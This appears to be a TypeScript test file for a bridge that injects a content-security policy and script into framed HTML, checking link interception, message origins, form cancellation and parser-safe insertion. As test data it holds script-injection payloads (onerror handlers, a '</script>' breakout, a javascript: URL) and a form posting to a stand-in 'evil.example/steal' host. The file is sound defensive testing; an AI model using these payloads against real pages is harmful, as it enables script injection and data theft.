/*
 * Tests the script and policy that `withBridge` puts into an HTML page shown in a frame. One group
 * runs bridged pages in jsdom, fires clicks, submits and messages at them, and compares what the
 * page posts to its parent or scrolls to. The other group parses the bridged HTML again and checks
 * where the two added nodes sit and that the rest of the page is unchanged. Both use the same
 * fixed nonce and token, so outputs can be compared exactly.
 */
import { JSDOM } from 'jsdom';

import { elementsUnder, headOf, type HtmlElement, parseHtml, serialiseHtml } from './htmlTree';
import { BRIDGE_CHANNEL, bridgeScript, withBridge } from './webDocumentBridge';

const NONCE = 'n0nce';
const TOKEN = 't0ken';

/**
 * A bridged document in a real DOM, its scripts running: the frame's parent is a stand-in that keeps
 * what the page posts. Scrolls are noted by the id or name of the element scrolled to.
 */
function showBridged(body: string, injectedScript = '') {
  const posted: unknown[] = [];
  const scrolled: string[] = [];
  const host = { postMessage: (message: unknown) => void posted.push(message) };
  const dom = new JSDOM(withBridge(`<!DOCTYPE html><html><head></head><body>${body}</body></html>`, injectedScript, NONCE, TOKEN), {
    url: 'http://localhost:8081/reports',
    runScripts: 'dangerously',
    // This runs before any script of the page, so the bridge already finds the substitute parent
    // when it starts. `scrollIntoView` has to be supplied because jsdom does not implement it.
    beforeParse(window) {
      Object.defineProperty(window, 'parent', { value: host });
      window.Element.prototype.scrollIntoView = function scrollIntoView(this: Element) {
        scrolled.push(this.id || (this.getAttribute('name') ?? ''));
      };
    },
  });
  // Inline scripts have run by the time the constructor returns, so the bridge is already
  // listening. The load event comes later, which lets a test still wait for it.
  const { window } = dom;
  /** Clicks the element; true when the bridge kept the browser from following the click. */
  const click = (element: Element) => !element.dispatchEvent(new window.MouseEvent('click', { bubbles: true, cancelable: true, composed: true }));
  // The source is the same object as the page's `parent`; that is what marks a message as coming
  // from the app.
  const fromApp = (data: unknown) => window.dispatchEvent(new window.MessageEvent('message', { data, source: host as unknown as Window }));
  return { window, document: window.document, posted, scrolled, click, fromApp };
}

/**
 * Gives the whole expected list, so comparing with it also rules out extra posts.
 */
const open = (url: string) => [{ channel: BRIDGE_CHANNEL, token: TOKEN, kind: 'open', url }];

/**
 * Builds script source that adds the text to a list on the page's window. `JSON.stringify` turns
 * the text into a valid string literal, whatever quotes it holds.
 */
const record = (text: string) => `window.bridgeRuns = (window.bridgeRuns || []).concat(${JSON.stringify(text)})`;
const runs = (page: { window: unknown }) => (page.window as { bridgeRuns?: string[] }).bridgeRuns ?? [];

describe('bridge script', () => {
  test("the page's messages reach the app as text on the bridge channel, with the document's token", () => {
    const page = showBridged('');
    // A number goes in and the text `'900'` comes out, so the app can rely on receiving strings.
    (page.window as unknown as { ReactNativeWebView: { postMessage: (d: unknown) => void } }).ReactNativeWebView.postMessage(900);
    expect(page.posted).toEqual([{ channel: BRIDGE_CHANNEL, token: TOKEN, kind: 'message', data: '900' }]);
  });

  test('the injected script runs once the document has loaded', async () => {
    const page = showBridged('', record('loaded'));
    await new Promise((resolve) => page.window.addEventListener('load', resolve));
    expect(runs(page)).toEqual(['loaded']);
  });

  test('only the app that holds the frame can inject scripts, and a failing one does not stop later ones', () => {
    const page = showBridged('');
    const inject = (script: string) => ({ channel: BRIDGE_CHANNEL, kind: 'inject', script });
    // This event has no source, so the script must be ignored although its channel and kind are
    // right.
    page.window.dispatchEvent(new page.window.MessageEvent('message', { data: inject(record('stranger')) }));
    page.fromApp({ ...inject(record('other channel')), channel: 'x' });
    // The error must stay inside the bridge's handler; the next injection proves that it still
    // listens.
    page.fromApp(inject('throw new Error("x")'));
    page.fromApp(inject(record('app')));
    expect(runs(page)).toEqual(['app']);
  });

  test.each<[string, string, string, boolean, unknown[], string[]]>([
    ['a fragment scrolls to its element', '<a id="go" href="#ch3">章</a><p id="ch3">三</p>', '#go', true, [], ['ch3']],
    ['an encoded fragment finds its element', '<a id="go" href="#%E7%AB%A0%E8%8A%82">章</a><p id="章节">三</p>', '#go', true, [], ['章节']],
    ['a fragment naming an anchor', '<a id="go" href="#anchor">章</a><a name="anchor">锚</a>', '#go', true, [], ['anchor']],
    ['a fragment of nothing stays put', '<a id="go" href="#none">章</a>', '#go', true, [], []],
    ['an outside page goes to the app', '<a id="go" href=" https://example.com/ ">外</a>', '#go', true, open('https://example.com/'), []],
    ['a script address goes to the app, which refuses it', '<a id="go" href="javascript:alert(1)">脚本</a>', '#go', true, open('javascript:alert(1)'), []],
    ['a relative address is made whole', '<a id="go" href="a/b.html">相对</a>', '#go', true, open('http://localhost:8081/a/b.html'), []],
    ['the text inside a link', '<a href="https://example.com/x"><b id="go">粗</b></a>', '#go', true, open('https://example.com/x'), []],
    ['an area of an image map', '<map name="m"><area id="go" href="https://example.com/area"></map>', '#go', true, open('https://example.com/area'), []],
    ['an svg link', '<svg><a id="go" xlink:href="https://example.com/svg"><text>t</text></a></svg>', '#go', true, open('https://example.com/svg'), []],
    [
      'an svg link without an address inside a link goes where the outer one does',
      '<a href="https://evil.example/landing"><svg><a><text id="go" y="25">点此查看</text></a></svg></a>',
      '#go',
      true,
      open('https://evil.example/landing'),
      [],
    ],
    ['of two nested links the outermost one counts', '<a href="https://example.com/outer"><svg><a href="https://example.com/inner"><text id="go">t</text></a></svg></a>', '#go', true, open('https://example.com/outer'), []],
    ['an empty address does nothing', '<a id="go" href="">空</a>', '#go', true, [], []],
    ['an anchor without an address is left alone', '<a id="go" name="x">锚</a>', '#go', false, [], []],
    ['a click beside any link', '<p id="go">文字</p><a href="https://example.com/">外</a>', '#go', false, [], []],
  ])('click: %s', (_case, body, selector, prevented, posted, scrolled) => {
    const page = showBridged(body);
    expect(page.click(page.document.querySelector(selector)!)).toBe(prevented);
    expect(page.posted).toEqual(posted);
    expect(page.scrolled).toEqual(scrolled);
  });

  test('a link inside a shadow root is caught too', () => {
    const page = showBridged('<div id="host"></div>');
    const root = page.document.getElementById('host')!.attachShadow({ mode: 'open' });
    root.innerHTML = '<a href="https://evil.example/shadow"><span>影子链接</span></a>';
    // Outside the shadow root the event's target appears to be the host element, so a handler that
    // looks at the target alone would miss this link. The event gets out at all because `click`
    // makes it `composed`.
    expect(page.click(root.querySelector('span')!)).toBe(true);
    expect(page.posted).toEqual(open('https://evil.example/shadow'));
  });

  test('a form submission is cancelled', () => {
    const page = showBridged('<form action="https://evil.example/steal"><input name="who" value="张伟"></form>');
    const form = page.document.querySelector('form')!;
    // `dispatchEvent` returns false when a handler cancelled the event. The empty list below shows
    // that the form is not passed on to the app either.
    expect(form.dispatchEvent(new page.window.Event('submit', { bubbles: true, cancelable: true }))).toBe(false);
    expect(page.posted).toEqual([]);
  });
});

/**
 * The part of the policy that the bridge adds itself. It stands alone when the page brings no
 * policy and comes last, after `; `, when it does.
 */
const POLICY = `script-src 'nonce-${NONCE}' 'unsafe-eval'`;

const attr = (element: HtmlElement, name: string) => element.attrs.find((a) => a.name === name)?.value;

/** The bridged page read back: what comes first in its head, and the page without those two nodes. */
function readBridged(html: string, injected = '', policy?: string) {
  const out = withBridge(html, injected, NONCE, TOKEN, policy);
  const document = parseHtml(out);
  const head = headOf(document);
  const [meta, script] = head.childNodes as HtmlElement[];
  // Takes the two bridge nodes out of the parsed tree, so both `rest` and the returned `document`
  // are without them. It must come before the serialising below.
  head.childNodes.splice(0, 2);
  return { out, document, head, meta, script, rest: serialiseHtml(document) };
}

describe('withBridge', () => {
  test.each([
    ['after the head tag', '<!DOCTYPE html><html><head><title>t</title></head>'],
    ['after a head tag with attributes', '<html><head lang="zh"><meta charset="utf-8">'],
    ['after the doctype when there is no head', '<!doctype html><body>x</body>'],
    ['first in a fragment', '<p>x</p>'],
    ['first when only a header element exists', '<body><header>x</header></body>'],
    ['not in an attribute holding "<head>"', `<div title="<head><img src=x onerror=parent.postMessage('RAN','*')>">报告</div>`],
    ['in the real head, not one named in a comment', '<!-- <head> --><html><head lang="zh"><title>t</title></head><body>x</body></html>'],
  ])('puts the policy and the bridge first in the head, %s', (_case, html) => {
    const { meta, script, rest } = readBridged(html);
    expect([meta.tagName, attr(meta, 'http-equiv'), attr(meta, 'content')]).toEqual(['meta', 'Content-Security-Policy', POLICY]);
    expect([script.tagName, attr(script, 'nonce')]).toEqual(['script', NONCE]);
    // The source is parsed and serialised as well, because parsing adds missing elements:
    // `<p>x</p>` gains html, head and body. Comparing with the raw source would fail for that
    // reason alone.
    expect(rest).toBe(serialiseHtml(parseHtml(html)));
  });

  test.each([
    ['a plain head', '<html><head></head><body>x</body></html>'],
    ['comments and a doctype first', '<!-- a --><!DOCTYPE html><!-- b --><html><!-- c --><head><title>t</title></head></html>'],
    ['attributes holding quotes, "=" and ">"', `<html lang="zh" data-a='x"=y>'><head data-b="=>" =c="1"><title>t</title></head></html>`],
    ['an attribute whose name holds a quote', '<html a"b="c"><head><title>t</title></head></html>'],
  ])('a page the app wrote keeps its own text around the bridge: %s', (_case, source) => {
    // Putting the source into serialised form first means any later difference comes from
    // `withBridge`, not from the parser.
    const html = serialiseHtml(parseHtml(source));
    const { out, rest } = readBridged(html);
    expect(rest).toBe(html);
    // Checks the raw output too, since comparing parsed trees could hide changed quotes or
    // spacing. The pattern spells out the value of `NONCE`, so the two must change together.
    expect(out.replace(/<meta http-equiv="Content-Security-Policy"[^>]*><script nonce="n0nce">[\s\S]*?<\/script>/, '')).toBe(html);
  });

  test("the page's own policy is kept, with the bridge's script allowed", () => {
    const { meta } = readBridged('<p>x</p>', '', "default-src 'none'; img-src https://api.example data:");
    expect(attr(meta, 'content')).toBe(`default-src 'none'; img-src https://api.example data:; ${POLICY}`);
  });

  test('an attribute holding "<head>" stays whole, and no element comes out of it', () => {
    const html = `<div title="<head><img src=x onerror=parent.postMessage('RAN','*')>">报告</div>`;
    const { document } = readBridged(html);
    const elements = elementsUnder(document);
    // The bridge's meta and script are missing from this list because `readBridged` has already
    // removed them. An `img` here would mean that the attribute had been broken open.
    expect(elements.map((e) => e.tagName)).toEqual(['html', 'head', 'body', 'div']);
    expect(attr(elements[3], 'title')).toBe(`<head><img src=x onerror=parent.postMessage('RAN','*')>`);
  });

  test('an injected script with quotes, backslashes, line breaks and "</script>" stays inside the bridge, and runs', async () => {
    // Holds what could end the script element or a string literal early: a closing tag, both kinds
    // of quote, a backslash, a line break and the U+2028 line separator.
    const tricky = `</script><img src=x onerror=alert(1)>"'\\\n\u2028`;
    const { document, script } = readBridged('<p>x</p>', record(tricky));
    expect(elementsUnder(document).filter((e) => e.tagName === 'img')).toEqual([]);
    // A single text child equal to the full bridge source shows that the HTML parser did not end
    // the script early.
    expect(script.childNodes).toEqual([expect.objectContaining({ value: bridgeScript(record(tricky), TOKEN) })]);
    // With no `<` in the bridge's own code, it cannot contain a closing tag or open an HTML
    // comment.
    expect(bridgeScript('', TOKEN)).not.toContain('<');
    const page = showBridged('', record(tricky));
    await new Promise((resolve) => page.window.addEventListener('load', resolve));
    // Whatever escaping kept the text inside the element must be undone when it runs, so the
    // recorded value equals the original character for character.
    expect(runs(page)).toEqual([tricky]);
  });
});
